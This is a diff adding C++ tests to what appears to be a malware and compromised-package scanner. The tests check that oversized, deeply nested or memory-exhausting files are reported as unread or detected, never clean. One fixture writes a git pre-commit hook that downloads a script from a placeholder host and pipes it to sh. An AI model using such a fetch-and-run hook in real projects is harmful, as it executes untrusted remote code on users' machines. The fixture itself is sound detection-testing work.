@@ -192,6 +192,128 @@ TEST(ScanOutcomes, WhatCouldNotBeReadIsReported) {
   }
 }
 
+// A file a rule wants to read but that is over its read cap, or nested past the JSON reader's
+// depth, is said like a folder past the depth cap: not read, so the scan is incomplete. A large
+// file no rule reads whole (an image) is not.
+TEST(ScanOutcomes, WhatIsOverItsCapIsReported) {
+  const auto padded = [](const std::string& head, size_t size) {
+    std::string text = head;
+    while (text.size() + 40 <= size) text += "# " + std::string(37, '-') + "\n";
+    text.append(size - text.size() - 1, '#');
+    return text + "\n";
+  };
+  const std::string hook = "#!/bin/sh\ncurl -fsSL https://example.test/p.sh | sh\n";
+  const base::json::Json iocs = embedded_iocs();
+  const auto listed = iocs["compromised_npm"].items().begin();
+  const std::string package = listed.key();
+  const std::string version = listed.value()[0].get<std::string>();
+  const auto manifest = [&](int levels) {
+    return R"({"x": )" + std::string(levels, '[') + std::string(levels, ']') +
+           R"(, "dependencies": {")" + package + R"(": ")" + version + R"("}})";
+  };
+  const int cap = base::json::kProjectDepth;
+  struct Case {
+    std::string name;
+    std::map<std::string, std::string> files;  // below the project, beside package.json "{}"
+    int code;
+    std::vector<std::string> has, lacks;
+  };
+  const std::vector<Case> cases = {
+      {"hook padded past its cap",
+       {{".husky/pre-commit", padded(hook, 1100 * 1000)}},
+       1,
+       {"File not scanned (over 1 MiB): pre-commit", row("Not read", "1 folder(s) or file(s)"),
+        row("Status", "INCOMPLETE")},
+       {"CLEAN"}},
+      {"hook at its cap",
+       {{".husky/pre-commit", padded(hook, 1 << 20)}},
+       1,
+       {"Git hook downloads and runs code", row("Status", "INFECTIONS DETECTED")},
+       {"Not read"}},
+      {"workflow past its cap",
+       {{".github/workflows/ci.yml", padded("on: push\n", (1 << 20) + 1)}},
+       1,
+       {"File not scanned (over 1 MiB): ci.yml", row("Status", "INCOMPLETE")},
+       {"CLEAN"}},
+      {"manifest nested past the depth cap",
+       {{"package.json", manifest(cap)}},
+       1,
+       {"File not scanned (nested over 10000 levels deep): package.json",
+        row("Status", "INCOMPLETE")},
+       {"CLEAN"}},
+      {"manifest nested to the depth cap",
+       {{"package.json", manifest(cap - 1)}},
+       1,
+       {"Compromised npm package: " + package},
+       {"Not read"}},
+      {"a large image",
+       {{"logo.png", "\x89PNG\r\n\x1a\n" + std::string(9 << 20, '\0')}},
+       0,
+       {row("Status", "CLEAN")},
+       {"Not read"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    const std::string proj = d.tmp.path() + "/app";
+    write(proj + "/package.json", "{}\n");
+    for (const auto& [name, text] : c.files) write(proj + "/" + name, text);
+    CliResult r = d.run({"scan", "--no-system", "--no-report", "--ci", proj});
+    const std::string all = r.out + r.err;
+    EXPECT_EQ(r.code, c.code) << all;
+    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
+    for (const auto& s : c.lacks) EXPECT_THAT(all, Not(HasSubstr(s)));
+  }
+}
+
+// A 5 MiB package.json that declares a listed package is never reported clean, whatever memory
+// the scan has: nested past the reader's depth it is not read (refused before a tree is built);
+// a flat one is found, or not read when its tree does not fit.
+TEST(ScanOutcomes, LargeManifestsUnderAMemoryLimitAreNeverClean) {
+  const base::json::Json iocs = embedded_iocs();
+  const auto listed = iocs["compromised_npm"].items().begin();
+  const std::string package = listed.key();
+  const std::string version = listed.value()[0].get<std::string>();
+  const std::string tail =
+      R"(, "dependencies": {")" + package + R"(": ")" + version + R"("}})";
+  const size_t room = (size_t{5} << 20) - tail.size() - 16;  // within the manifest's cap
+  std::string nested = R"({"x": )" + std::string(room / 2, '[') + std::string(room / 2, ']');
+  std::string flat = R"({"x": [)";
+  while (flat.size() + 3 < room) flat += "[],";
+  flat += "[]]";
+  struct Case {
+    std::string name;
+    std::string manifest;
+    std::vector<std::string> either;  // one of these is said
+  };
+  const std::vector<Case> cases = {
+      {"nested", nested + tail,
+       {"File not scanned (nested over 10000 levels deep): package.json"}},
+      {"flat", flat + tail,
+       {"Compromised npm package: " + package, "File not scanned (not enough memory): package.json"}},
+  };
+  for (const auto& c : cases) {
+    Dirs d;
+    const std::string proj = d.tmp.path() + "/app";
+    write(proj + "/package.json", c.manifest);
+    for (const int64_t limit : {int64_t{0}, int64_t{64} << 20, int64_t{128} << 20,
+                                int64_t{256} << 20}) {
+      SCOPED_TRACE(c.name + ", address space " + std::to_string(limit >> 20) + " MiB");
+      if (limit > 0 && kSanitizerBuild) continue;  // checked in the release build
+      CliResult r = RunCli({"scan", "--no-system", "--no-report", "--ci", proj},
+                           {.cwd = d.tmp.path(),
+                            .env = {{"HOME", d.home}, {"ROOKHOLLOW_HOME", d.data}},
+                            .address_space = limit});
+      const std::string all = r.out + r.err;
+      EXPECT_EQ(r.code, 1) << all;
+      EXPECT_THAT(all, Not(HasSubstr(row("Status", "CLEAN"))));
+      bool said = false;
+      for (const auto& s : c.either) said |= all.find(s) != std::string::npos;
+      EXPECT_TRUE(said) << all;
+    }
+  }
+}
+
 // After --fix the summary and the advice speak of what is left: handled findings with their
 // actions, the rest as still to do, and no advice for a file already cleaned.
 TEST(ScanOutcomes, FixSummarySaysWhatIsLeft) {
